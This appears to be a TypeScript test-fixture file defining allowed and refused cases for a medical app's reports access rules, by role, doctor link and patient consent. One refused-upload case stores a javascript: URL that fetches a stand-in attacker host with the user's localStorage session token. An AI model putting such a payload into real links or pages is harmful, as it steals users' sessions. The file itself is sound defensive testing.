// The permitted uses and refused attacks of the reports rules in reports.ts, by name: rules.test.ts
// judges them on the local cloud's policy and production_rules.test.ts on the generated rules files.
import { ROLES } from '../../../src/models/roles';
import { Timestamp, type DocData, type Query } from '../../../src/platform/document_db';
import { ACTORS } from './case_actors';
import { doctorPatientLinkPath } from '../../../src/collections/doctor_patient_links';
import { reportsCollectionOf, reportsOfPatient } from '../../../src/collections/reports';
import type { DocumentCase } from './rule_types';

/**
 * Data for judging uploads, reads and lists of reports kept under their patient. Uploads use the
 * full record from `report`, because the rules check its fields; the doctors' reads need only the
 * short one from `reportOf`, because access there depends on the path and on other stored
 * documents. Those documents are separate maps, the doctor's link and the patient's withdrawn
 * consent, which a case spreads together into the state it needs. Paths and the patient's list
 * come from the helpers in src/collections, so they follow the app's own layout.
 */
const { patient, otherPatient, agent, doctor, otherDoctor } = ACTORS;
/**
 * Only the uploader varies, because the rules require `uploadedById` to be the viewer.
 * `uploadedBy` stays 'agent' for the receptionist and the company associate too, as that is the
 * one value the rules accept. Encoding turns the file path into a single URL segment,
 * `reports%2F<uid>%2F1767600000000_Blood%20test`, which names one file directly in the patient's
 * folder, as `linksPatientsFile` demands.
 */
const report = (uploadedById: string): DocData => ({
  patientId: patient.uid,
  patientName: 'Asha',
  doctorId: null,
  reportType: 'lab_report',
  title: 'Blood test',
  description: 'CBC',
  fileUrl: `http://127.0.0.1/files/${encodeURIComponent(`reports/${patient.uid}/1767600000000_Blood test`)}?token=t1`,
  uploadedBy: 'agent',
  uploadedById,
  createdAt: Timestamp.fromMillis(1_767_600_000_000),
  notes: '',
});

/**
 * The patient's uid in this path is what the rules capture as `{patientId}`. An upload must name
 * the same patient in its record, which is why the same record written under `otherPatient` is
 * refused.
 */
const reportPath = `${reportsCollectionOf(patient.uid)}/r1`;
/**
 * Serves the patient's permitted read and the other patient's refused one, so the two verdicts
 * differ only by who asks.
 */
const stored = { [reportPath]: report(agent.uid) };
/** The record as kept: under its patient, whom it also names. */
const reportOf = (patientId: string): DocData => ({
  patientId,
  title: 'Blood test',
  reportType: 'lab_report',
});
/** The patient's record after they withdrew their consent to share reports with their doctors. */
const sharingWithdrawn = {
  [`users/${patient.uid}`]: {
    uid: patient.uid,
    role: ROLES.patient,
    consents: { treatment: true, sharing_with_care_team: false },
  },
};
/**
 * Ties one doctor to one patient, and its path is built from both uids. The same map therefore
 * serves the refusals: `otherDoctor` has no link to this patient, and `doctor` has none to
 * `otherPatient`.
 */
const link = {
  [doctorPatientLinkPath(doctor.uid, patient.uid)]: { doctorId: doctor.uid, patientId: patient.uid },
};
/** Queries that name no patient's reports: every report, and the old shape of the patient's list. */
const QUERIES_OF_NO_PATIENT: readonly (readonly [string, Query])[] = [
  ['every report', { collection: 'reports', filters: [], orderBy: [] }],
  [
    'reports filtered on the patient outside the patient’s own collection',
    {
      collection: 'reports',
      filters: [{ field: 'patientId', op: '==', value: patient.uid }],
      orderBy: [{ field: 'createdAt', direction: 'desc' }],
    },
  ],
];

/**
 * The first group computes its verdict from the role, so the three coordinator roles pass while
 * patient and doctor are refused. In the link group only `fileUrl` changes, leaving
 * `linksPatientsFile` to refuse: for `reports/<uid>/a/b` the part after the folder is `a/b`, and
 * its slash fails the single-file test. The two queries naming no patient are crossed with two
 * viewers, giving four refusals. After consent is withdrawn the doctor loses both read and list
 * despite the link, while the patient still reads. The last case keeps the link to show that it
 * grants no writing.
 */
export const REPORTS_CASES: readonly DocumentCase[] = [
  ...[ACTORS.agent, ACTORS.receptionist, ACTORS.companyAssociate, ACTORS.patient, ACTORS.doctor].map(
    (as) => ({
      name: `uploads a report in their own name, as ${as.role}`,
      as,
      write: reportPath,
      after: report(as.uid),
      allowed: as.role !== ROLES.patient && as.role !== ROLES.doctor,
    }),
  ),
  ...(
    [
      ['a script', 'javascript:fetch("//evil.example/"+localStorage.session)'],
      ['a page elsewhere', 'https://evil.example/report.html'],
      [
        'another patient’s file',
        `http://127.0.0.1/files/${encodeURIComponent(`reports/${otherPatient.uid}/1_x`)}?token=t1`,
      ],
      [
        'a file in a folder below the patient’s',
        `http://127.0.0.1/files/${encodeURIComponent(`reports/${patient.uid}/a/b`)}?token=t1`,
      ],
      ['a prescription image', `http://127.0.0.1/files/prescriptions%2F${patient.uid}%2F1.jpg?token=t1`],
      ['no link', ''],
    ] as const
  ).map(([what, fileUrl]) => ({
    name: `a coordinator uploads a report whose link is ${what}`,
    as: agent,
    write: reportPath,
    after: { ...report(agent.uid), fileUrl },
    allowed: false,
  })),
  {
    name: 'a coordinator files a patient’s report under another patient',
    as: agent,
    write: `${reportsCollectionOf(otherPatient.uid)}/r1`,
    after: report(agent.uid),
    allowed: false,
  },
  {
    name: 'a coordinator uploads a report in another coordinator’s name',
    as: agent,
    write: reportPath,
    after: report('receptionist-uid'),
    allowed: false,
  },
  {
    name: 'a coordinator uploads a report of a kind the app does not know',
    as: agent,
    write: reportPath,
    after: { ...report(agent.uid), reportType: 'x-ray' },
    allowed: false,
  },
  {
    name: 'a coordinator changes an uploaded report',
    as: agent,
    write: reportPath,
    before: report(agent.uid),
    after: { ...report(agent.uid), title: 'Other' },
    allowed: false,
  },
  {
    name: 'a coordinator deletes a report',
    as: agent,
    write: reportPath,
    before: report(agent.uid),
    allowed: false,
  },
  { name: 'the patient reads their report', as: patient, read: reportPath, stored, allowed: true },
  {
    name: 'another patient reads the report',
    as: otherPatient,
    read: reportPath,
    stored,
    allowed: false,
  },
  {
    name: 'the patient lists their reports',
    as: patient,
    list: reportsOfPatient(patient.uid),
    allowed: true,
  },
  {
    name: 'a patient lists another patient’s reports',
    as: otherPatient,
    list: reportsOfPatient(patient.uid),
    allowed: false,
  },
  {
    name: 'a doctor lists the reports of a patient they share a booking with',
    as: doctor,
    list: reportsOfPatient(patient.uid),
    stored: link,
    allowed: true,
  },
  {
    name: 'a doctor lists the reports of a patient with no booking with them',
    as: doctor,
    list: reportsOfPatient(otherPatient.uid),
    stored: link,
    allowed: false,
  },
  {
    name: "a doctor lists reports through another doctor's link",
    as: otherDoctor,
    list: reportsOfPatient(patient.uid),
    stored: link,
    allowed: false,
  },
  ...QUERIES_OF_NO_PATIENT.flatMap(([what, list]) =>
    (
      [
        ['the patient', patient],
        ['a doctor linked to the patient', doctor],
      ] as const
    ).map(([who, as]) => ({
      name: `${who} lists ${what}`,
      as,
      list,
      stored: link,
      allowed: false,
    })),
  ),
  {
    name: 'a doctor reads a linked patient’s report',
    as: doctor,
    read: reportPath,
    stored: { ...link, [reportPath]: reportOf(patient.uid) },
    allowed: true,
  },
  {
    name: 'a doctor reads the report of a patient with no booking with them',
    as: doctor,
    read: `${reportsCollectionOf(otherPatient.uid)}/r1`,
    stored: { ...link, [`${reportsCollectionOf(otherPatient.uid)}/r1`]: reportOf(otherPatient.uid) },
    allowed: false,
  },
  {
    name: 'a doctor reads a linked patient’s report after the patient withdrew sharing with the care team',
    as: doctor,
    read: reportPath,
    stored: { ...link, [reportPath]: reportOf(patient.uid), ...sharingWithdrawn },
    allowed: false,
  },
  {
    name: 'a doctor lists a linked patient’s reports after the patient withdrew sharing with the care team',
    as: doctor,
    list: reportsOfPatient(patient.uid),
    stored: { ...link, ...sharingWithdrawn },
    allowed: false,
  },
  {
    name: 'a patient reads their own report after withdrawing sharing with the care team',
    as: patient,
    read: reportPath,
    stored: { [reportPath]: reportOf(patient.uid), ...sharingWithdrawn },
    allowed: true,
  },
  {
    name: 'a doctor writes a report',
    as: doctor,
    write: reportPath,
    after: reportOf(patient.uid),
    stored: link,
    allowed: false,
  },
];
